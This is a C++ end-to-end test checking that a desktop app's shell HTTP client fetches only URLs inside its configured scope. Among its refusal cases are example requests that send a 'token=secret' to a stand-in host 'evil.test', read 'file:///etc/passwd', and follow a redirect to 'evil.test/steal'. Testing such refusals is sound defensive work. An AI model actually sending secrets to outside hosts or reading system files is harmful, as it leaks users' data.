// The real program's page talks to a loopback HTTPS server through the shell's HTTP client:
// an API request with its body in the head's answer, a larger body streamed through the
// body address, refusals outside the scope, and an abandoned endless body.
#include <gtest/gtest.h>

#include <atomic>
#include <thread>

#include "fakes/https_server.hpp"
#include "program_run.hpp"

namespace {

using e2e::json;
using e2e::program_run;

constexpr std::size_t big_size = 3u << 20;

TEST(HttpClient, APageFetchesThroughTheShellAndOnlyWithinItsScope) {
  std::atomic<bool> endless_stopped{false};
  test::https_server server(
      [&](const test::http_request &r, test::https_connection &c) {
        if (r.target.starts_with("/api/v1/home")) {
          const json body = {{"data", json::array({{{"id", 1}, {"title", "آهنگ"}}})},
                             {"page", 2},
                             {"version", r.header("x-windows-app-version")}};
          c.write(test::http_answer(
              200, {{"Content-Type", "application/json"}, {"Set-Cookie", "visit=e2e; Max-Age=600"}},
              body.dump()));
        } else if (r.target == "/big") {
          std::string bytes(big_size, '\0');
          for (std::size_t i = 0; i < bytes.size(); ++i) bytes[i] = static_cast<char>(i * 7);
          c.write(test::http_answer(200, {{"Content-Type", "application/octet-stream"}}, bytes));
        } else if (r.target == "/endless") {
          c.write("HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\n\r\n");
          const std::string piece = "4000\r\n" + std::string(0x4000, 'z') + "\r\n";
          while (c.write(piece)) {
          }
          endless_stopped = true;
          c.close();
        } else if (r.target == "/leave") {
          c.write(test::http_answer(302, {{"Location", "https://evil.test/steal"}}));
        } else {
          c.write(test::http_answer(404, {}));
        }
      },
      {.dns_names = {"localhost"}});
  const std::string origin = "https://localhost:" + std::to_string(server.port());

  const test::temp_dir home;
  program_run run(home, "const origin = '" + origin + "';\n" + R"js(
const header = (head, name) => (head.headers.find(([n]) => n === name) || [])[1];
const bytesOf = (b64) => Uint8Array.from(atob(b64), (c) => c.charCodeAt(0));
(async () => {
  const out = {};
  try {
    const rid = await invoke('plugin:http|fetch', {
      method: 'GET', url: origin + '/api/v1/home?page=2',
      headers: [['accept', 'application/json'], ['x-windows-app-version', '1.0.1']],
    });
    const head = await invoke('plugin:http|fetch_send', { rid });
    out.api = { status: head.status, type: header(head, 'content-type'), url: head.url,
                body: JSON.parse(new TextDecoder().decode(bytesOf(head.body.data))) };

    const big = await invoke('plugin:http|fetch_send', { rid: await invoke('plugin:http|fetch', { url: origin + '/big' }) });
    const bytes = new Uint8Array(await (await fetch(big.bodyUrl)).arrayBuffer());
    let wrong = 0;
    for (let i = 0; i < bytes.length; ++i) if (bytes[i] !== ((i * 7) & 255)) ++wrong;
    out.big = { streamed: typeof big.bodyUrl === 'string', size: bytes.length, wrong };

    out.outside = await attempt('plugin:http|fetch', { url: 'https://evil.test/x?token=secret' });
    out.file = await attempt('plugin:http|fetch', { url: 'file:///etc/passwd' });
    const leave = await invoke('plugin:http|fetch', { url: origin + '/leave' });
    out.leave = await attempt('plugin:http|fetch_send', { rid: leave });

    const endless = await invoke('plugin:http|fetch_send', { rid: await invoke('plugin:http|fetch', { url: origin + '/endless' }) });
    const abort = new AbortController();
    const reader = (await fetch(endless.bodyUrl, { signal: abort.signal })).body.getReader();
    out.endless = (await reader.read()).value.length > 0;
    abort.abort();
  } catch (e) {
    out.failed = String(e);
  }
  report('http', out);
})();
)js",
                  {},
                  {"DZ_TEST_HTTP_ALLOW=" + origin + "/*", "DZ_TEST_HTTP_CA=" + server.ca_file().string()});
  const auto out = run.wait_for("http");
  ASSERT_TRUE(out) << "the page never reported";
  ASSERT_FALSE(out->contains("failed")) << (*out)["failed"];
  EXPECT_EQ(
      (*out)["api"],
      (json{{"status", 200},
            {"type", "application/json"},
            {"url", origin + "/api/v1/home?page=2"},
            {"body",
             {{"data", json::array({{{"id", 1}, {"title", "آهنگ"}}})}, {"page", 2}, {"version", "1.0.1"}}}}));
  EXPECT_EQ((*out)["big"], (json{{"streamed", true}, {"size", big_size}, {"wrong", 0}}));
  EXPECT_EQ((*out)["outside"],
            (json{{"err", "url not allowed on the configured scope: https://evil.test/x"}}));
  EXPECT_EQ((*out)["file"], (json{{"err", "url not allowed on the configured scope: file:///etc/passwd"}}));
  EXPECT_EQ((*out)["leave"],
            (json{{"err", "url not allowed on the configured scope: https://evil.test/steal"}}));
  EXPECT_EQ((*out)["endless"], true);
  const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (!endless_stopped && std::chrono::steady_clock::now() < until)
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  EXPECT_TRUE(endless_stopped) << "the abandoned body's connection stayed open";
  for (const auto &r : server.requests()) EXPECT_EQ(r.header("host").find("evil"), std::string::npos);
  // Cookies live in the client's own folder, beside the web view's data.
  const auto jar = test::read_file(home / "data/com.tarnel.music.desktop/http/.cookies");
  EXPECT_NE(std::string(jar.begin(), jar.end()).find("visit\te2e"), std::string::npos);
}

}  // namespace
